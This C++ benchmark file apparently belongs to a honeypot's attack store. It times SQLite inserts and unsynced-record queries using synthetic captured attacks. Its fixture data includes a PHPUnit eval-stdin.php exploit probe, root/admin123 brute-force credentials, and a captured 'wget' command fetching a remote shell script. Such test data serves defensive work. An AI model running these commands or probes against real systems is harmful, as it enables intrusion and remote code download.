// Attack store figures: SaveAttack one record at a time (target >= 10,000/s) and
// GetUnsyncedAttacks(100) over 50,000 rows (target < 5 ms), with the query plan it runs.
//   cmake --build <build> --target bench_store && <build>/bench/bench_store
#include "storage/store.h"

#include <benchmark/benchmark.h>
#include <fmt/format.h>

#include <cstdio>

#include "storage/sqlite.h"
#include "support/temp_dir.h"

namespace {

using namespace std::chrono_literals;
using mirelock::attack::Attack;
using mirelock::storage::SQLiteStore;

std::string hex(std::string_view s) {
  static const char* d = "0123456789abcdef";
  std::string out;
  for (unsigned char c : s) {
    out.push_back(d[c >> 4]);
    out.push_back(d[c & 15]);
  }
  return out;
}

// A record shaped like a real capture: an HTTP probe with a payload of a few hundred bytes,
// every third one a login attempt with credentials and commands.
Attack realistic(std::uint64_t n, mirelock::core::Time ts) {
  static const std::string payload =
      "GET /vendor/phpunit/phpunit/src/Util/PHP/eval-stdin.php HTTP/1.1\r\n"
      "Host: 203.0.113.10\r\nUser-Agent: Mozilla/5.0 (Windows NT 10.0; Win64; x64)\r\n"
      "Accept: */*\r\nConnection: close\r\n\r\n<?php echo md5('hello'); ?>";
  static const std::string payloadHex = hex(payload);
  Attack a;
  a.ID = fmt::format("{:08x}-{:04x}-4{:03x}-a{:03x}-{:012x}", n * 2654435761u & 0xffffffff,
                     n & 0xffff, n & 0xfff, (n >> 12) & 0xfff, n * 11400714819323198485ull >> 16);
  a.Timestamp = ts;
  a.SourceIP = fmt::format("198.51.100.{}", n % 254 + 1);
  a.SourcePort = static_cast<int>(40000 + n % 20000);
  a.TargetPort = n % 3 == 0 ? 22 : 80;
  a.Service = n % 3 == 0 ? "SSH" : "HTTP";
  a.AttackType = n % 3 == 0 ? "bruteforce" : "exploit";
  a.PayloadHex = payloadHex;
  a.PayloadASCII = payload;
  a.PayloadSize = static_cast<int>(payload.size());
  if (n % 3 == 0) {
    a.Credentials = mirelock::attack::Credentials{"root", "admin123"};
    a.Commands = {"uname -a", "cd /tmp", "wget http://192.0.2.5/x.sh"};
  } else {
    a.Exploits = {"PHPUnit RCE"};
  }
  a.BannerSent = "HTTP/1.1 200 OK\r\nServer: Apache/2.4.41 (Ubuntu)\r\n\r\n";
  a.Duration = 2.000123456;
  a.WasBanned = true;
  return a;
}

std::unique_ptr<SQLiteStore> open(const mirelock::testing::TempDir& dir) {
  auto s = SQLiteStore::NewSQLiteStore((dir / "data").string());
  if (!s) {
    std::fprintf(stderr, "open: %s\n", s.error().what());
    std::exit(1);
  }
  return std::move(*s);
}

void BM_SaveAttack(benchmark::State& state) {
  mirelock::testing::TempDir dir;
  auto store = open(dir);
  std::uint64_t n = 0;
  const auto t0 = mirelock::core::Now();
  for (auto _ : state) {
    Attack a = realistic(n, t0 + std::chrono::microseconds(n));
    n++;
    if (auto s = store->SaveAttack(a); !s) {
      state.SkipWithError(s.error().what());
      break;
    }
  }
  state.SetItemsProcessed(static_cast<int64_t>(n));
}
BENCHMARK(BM_SaveAttack)->Unit(benchmark::kMicrosecond)->MinTime(2.0)->UseRealTime();

// 50,000 rows of which `synced` are already acknowledged: the read must stay cheap both when
// the backlog is large and when it is small.
void BM_GetUnsynced100(benchmark::State& state) {
  const int total = 50000;
  const int synced = static_cast<int>(state.range(0));
  mirelock::testing::TempDir dir;
  auto store = open(dir);
  const auto t0 = mirelock::core::Now() - 1h;
  std::vector<std::string> ids;
  for (int i = 0; i < total; i++) {
    Attack a = realistic(i, t0 + std::chrono::milliseconds(i));
    if (i < synced) ids.push_back(a.ID);
    (void)store->SaveAttack(a);
  }
  (void)store->MarkSynced(ids);

  {
    auto db = mirelock::storage::sqlite::Database::Open((dir / "data" / "attacks.db").string());
    auto plan = db->Prepare(
        "EXPLAIN QUERY PLAN SELECT id, timestamp FROM attacks INDEXED BY "
        "idx_attacks_unsynced_timestamp WHERE synced = 0 ORDER BY timestamp ASC LIMIT 100");
    std::string text;
    while (plan && plan->Step().value_or(false)) text += " | " + plan->ColumnText(3);
    state.SetLabel("plan:" + text);
  }

  for (auto _ : state) {
    auto got = store->GetUnsyncedAttacks(100);
    if (!got || got->size() != 100) {
      state.SkipWithError("unexpected result");
      break;
    }
    benchmark::DoNotOptimize(got);
  }
}
BENCHMARK(BM_GetUnsynced100)
    ->Arg(0)
    ->Arg(25000)
    ->Arg(49900)
    ->Unit(benchmark::kMillisecond)
    ->UseRealTime();

}  // namespace

BENCHMARK_MAIN();
